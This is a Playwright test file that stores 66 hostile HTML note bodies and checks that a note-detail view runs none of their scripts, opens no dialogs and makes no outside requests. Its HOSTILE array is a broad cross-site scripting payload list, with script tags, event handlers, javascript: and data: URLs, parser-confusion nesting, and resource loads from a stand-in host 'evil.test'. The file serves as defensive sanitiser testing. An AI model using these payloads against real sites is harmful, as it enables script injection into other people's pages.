// Hostile note bodies stored on the sample backend and opened, one after another, in the note
// detail view. Nothing in them may run, open a dialog or make the page ask another address for
// anything; links in them go to the host's link opener.
import type { Frame, Page } from 'playwright-core';
import { SampleIds } from '../server/seed/ids';
import { ROUTE_SURVEY_HTML } from '../server/seed/westbay';
import { demoUserToken } from './support/backend';
import { baseUrl, closePagesAfterEachTest, openSimulator, topScreen } from './support/simulator';

const VERSION_PATH = `/services/data/v44.0/norbs/ContentVersion/${SampleIds.versionRouteSurvey}`;
const EVIL = 'https://evil.test';

/** `__pwned(n)` is a binding on every frame of the page: a body whose script ran calls it. */
const HOSTILE: readonly string[] = [
  '<script>__pwned(1)</script>',
  '<SCRIPT>alert(2)</SCRIPT>',
  `<script src="${EVIL}/3.js"></script>`,
  '<scr<script>ipt>alert(4)</scr</script>ipt>',
  '<script type="module">__pwned(5)</script>',
  '<img src=x onerror="__pwned(6)">',
  '<svg onload="__pwned(7)"></svg>',
  '<svg><script>__pwned(8)</script></svg>',
  '<svg><a xlink:href="javascript:__pwned(9)"><text x="20" y="20">tap</text></a></svg>',
  '<svg><animate onbegin="__pwned(10)" attributeName="x" dur="1s"></animate></svg>',
  '<svg><set attributeName="onmouseover" to="__pwned(11)"></set></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=__pwned(12)></style></mglyph></table></mtext></math>',
  '<math href="javascript:__pwned(13)">tap</math>',
  '<body onload="__pwned(14)">x</body>',
  '<p onmouseover="__pwned(15)">hover</p>',
  '<div style="width:100%;height:300px" onmouseenter="__pwned(16)">area</div>',
  '<a href="javascript:__pwned(17)">link</a>',
  '<a href="JaVaScRiPt:__pwned(18)">link</a>',
  '<a href="java&#x09;script:__pwned(19)">link</a>',
  '<a href="&#106;avascript:__pwned(20)">link</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgyMSk8L3NjcmlwdD4=">link</a>',
  '<a href="vbscript:msgbox(22)">link</a>',
  `<iframe src="${EVIL}/23"></iframe>`,
  '<iframe srcdoc="<script>parent.__pwned(24)</script>"></iframe>',
  '<iframe src="javascript:parent.__pwned(25)"></iframe>',
  '<frameset onload="__pwned(26)"></frameset>',
  `<object data="${EVIL}/27.swf"></object>`,
  `<embed src="${EVIL}/28.swf">`,
  `<meta http-equiv="refresh" content="0;url=${EVIL}/29">`,
  '<meta http-equiv="refresh" content="0;url=javascript:__pwned(30)">',
  `<base href="${EVIL}/"><a href="/31">relative</a>`,
  `<link rel="stylesheet" href="${EVIL}/32.css">`,
  `<style>@import url("${EVIL}/33.css");</style>`,
  `<style>body{background:url("${EVIL}/34.png")}</style>`,
  `<p style="background-image:url(${EVIL}/35.png)">bg</p>`,
  `<div style="behavior:url(${EVIL}/36.htc)">x</div>`,
  '<p style="width:expression(__pwned(37))">x</p>',
  `<form action="${EVIL}/38"><input type="submit" value="go"></form>`,
  '<button formaction="javascript:__pwned(39)">x</button>',
  '<input autofocus onfocus="__pwned(40)">',
  '<details open ontoggle="__pwned(41)">x</details>',
  '<video><source onerror="__pwned(42)"></video>',
  '<audio src=x onerror="__pwned(43)"></audio>',
  '<marquee onstart="__pwned(44)">x</marquee>',
  `<table background="${EVIL}/45.png"><tr><td>x</td></tr></table>`,
  `<img src="${EVIL}/46.png">`,
  `<picture><source srcset="${EVIL}/47.png"><img></picture>`,
  '<!--<script>__pwned(48)</script>-->',
  '<![CDATA[<script>__pwned(49)</script>]]>',
  '<noscript><p title="</noscript><img src=x onerror=__pwned(50)>"></p></noscript>',
  '<template><script>__pwned(51)</script></template>',
  '<xmp><script>__pwned(52)</script></xmp>',
  '<textarea><script>__pwned(53)</script></textarea>',
  '<object data="data:text/html,<script>parent.__pwned(54)</script>"></object>',
  '"><script>__pwned(55)</script>',
  `<a href="${EVIL}/56" ping="${EVIL}/ping56">looks safe</a>`,
  `<isindex action="javascript:__pwned(57)" type="submit">`,
  `<img srcset="${EVIL}/58.png 1x">`,
  `<svg><image href="${EVIL}/59.png"></image></svg>`,
  `<link rel="prefetch" href="${EVIL}/60">`,
  `<style>@font-face{font-family:x;src:url(${EVIL}/61.woff)}</style><p style="font-family:x">f</p>`,
  `<p><a href="${EVIL}/62" target="_top">top</a> <a href="${EVIL}/63" target="_blank">new</a></p>`,
  '<a href="#" onclick="__pwned(64)">hash</a>',
  '<div id="x" tabindex="1" onfocusin="__pwned(65)">focus</div>',
  '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoNjYpPjwvc3ZnPg==">',
];

closePagesAfterEachTest();

async function signedInFetch() {
  const accessToken = await demoUserToken();
  return async (body: string) => {
    const res = await fetch(`${baseUrl()}${VERSION_PATH}`, {
      method: 'PATCH',
      headers: { authorization: `Bearer ${accessToken}`, 'content-type': 'application/json' },
      body: JSON.stringify({ VersionData: body }),
    });
    if (res.status !== 204) {
      throw new Error(`Storing a note body answered ${res.status}: ${await res.text()}`);
    }
  };
}

type Simulator = {
  host: {
    stack: { push(name: string, params: object, items: object): void; pop(): void };
    views: { close(): void };
  };
};

async function openNote(page: Page, n: number): Promise<void> {
  await page.evaluate(
    ([noteId, title]) =>
      (window as unknown as { __simulator: Simulator }).__simulator.host.stack.push(
        'NoteDetailView',
        { noteId, noteName: title, lastModified: '2026-01-05T15:07:00.000+0000' },
        {},
      ),
    [SampleIds.docRouteSurvey, `Hostile ${n}`] as const,
  );
}

/** The note page's frame once loaded, or undefined when the view handed the note to the main app. */
async function notePage(page: Page, n: number): Promise<Frame | undefined> {
  const frameElement = topScreen(page).locator('[data-testid="notePage"]');
  const outcome = await page.waitForFunction(() => {
    const top = Array.from(document.querySelectorAll<HTMLElement>('.screens > .screen')).find(
      s => s.style.display !== 'none',
    );
    if (top?.querySelector('[data-testid="notePage"]')) {
      return 'shown';
    }
    const title = document.querySelector('[data-testid="hostview-title"]')?.textContent ?? '';
    return title.includes('Opening the main app') ? 'handed over' : false;
  });
  if ((await outcome.jsonValue()) === 'handed over') {
    return undefined;
  }
  await topScreen(page).getByText(`Hostile ${n}`, { exact: true }).waitFor();
  const frame = await (await frameElement.elementHandle())?.contentFrame();
  await frame?.waitForLoadState('load');
  return frame ?? undefined;
}

/** What of the page is still there: elements, handlers and addresses that should never be. */
async function leftovers(frame: Frame): Promise<string[]> {
  return frame.evaluate(() => {
    const found: string[] = [];
    const body = document.body;
    for (const el of Array.from(body?.querySelectorAll('*') ?? [])) {
      const tag = el.tagName.toLowerCase();
      if (
        [
          'script',
          'iframe',
          'object',
          'embed',
          'form',
          'meta',
          'base',
          'link',
          'style',
          'svg',
          'math',
        ].includes(tag)
      ) {
        found.push(`<${tag}>`);
      }
      for (const attr of Array.from(el.attributes)) {
        if (attr.name.startsWith('on') || attr.name === 'style' || attr.name === 'srcdoc') {
          found.push(`${tag}[${attr.name}]`);
        }
        if (/^\s*(javascript|data|vbscript):/i.test(attr.value) && attr.name !== 'alt') {
          found.push(`${tag}[${attr.name}=${attr.value.slice(0, 20)}]`);
        }
      }
    }
    return found;
  });
}

it(`${HOSTILE.length} hostile note bodies run nothing, open no dialog and ask no other address`, async () => {
  expect(HOSTILE.length).toBeGreaterThanOrEqual(50);
  const store = await signedInFetch();
  const opened = await openSimulator('?screen=TesselDevTest');
  const { page, context } = opened;
  const origin = new URL(baseUrl()).origin;
  const ran: string[] = [];
  const dialogs: string[] = [];
  const outside: string[] = [];
  await page.exposeBinding('__pwned', (_source, n: unknown) => {
    ran.push(String(n));
  });
  page.on('dialog', dialog => {
    dialogs.push(dialog.message());
    dialog.dismiss().catch(() => {});
  });
  context.on('request', request => {
    const url = request.url();
    if (!url.startsWith(origin) && !/^(data|about|blob):/.test(url)) {
      outside.push(url);
    }
  });
  // Nothing outside may be reached even if asked for; the list above still records the asking.
  await context.route(
    url => url.origin !== origin,
    route => route.abort(),
  );

  const left: Record<number, string[]> = {};
  let handedOver = 0;
  let linksOpened = 0;
  try {
    for (const [i, body] of HOSTILE.entries()) {
      const n = i + 1;
      await store(body);
      await openNote(page, n);
      const frame = await notePage(page, n);
      if (frame) {
        const remains = await leftovers(frame);
        if (remains.length) {
          left[n] = remains;
        }
        // A person taps whatever the note offers (links, text) and moves over it; an empty page has
        // nothing to tap, so each gesture gives up quickly rather than waiting for one.
        for (const target of await frame.locator('a, p, div, td').all()) {
          await target.click({ timeout: 300, force: true }).catch(() => {});
        }
        await page.mouse.move(200, 300);
        await page.waitForTimeout(150);
        if (await page.getByTestId('hostview-title').getByText('Opening link').isVisible()) {
          linksOpened += 1;
        }
      } else {
        handedOver += 1;
      }
      await page.evaluate(() => {
        const host = (window as unknown as { __simulator: Simulator }).__simulator.host;
        host.views.close();
        host.stack.pop();
      });
      await page.waitForFunction(
        () => document.querySelectorAll('.screens > .screen').length === 1,
      );
    }
  } finally {
    await store(ROUTE_SURVEY_HTML);
  }

  expect({ ran, dialogs, outside, left }).toEqual({ ran: [], dialogs: [], outside: [], left: {} });
  // Bodies with pictures went to the main app; the web links were handed to the host's opener.
  expect(handedOver).toBeGreaterThan(0);
  expect(linksOpened).toBeGreaterThan(0);
  expect(opened.errors).toEqual([]);
}, 300_000);
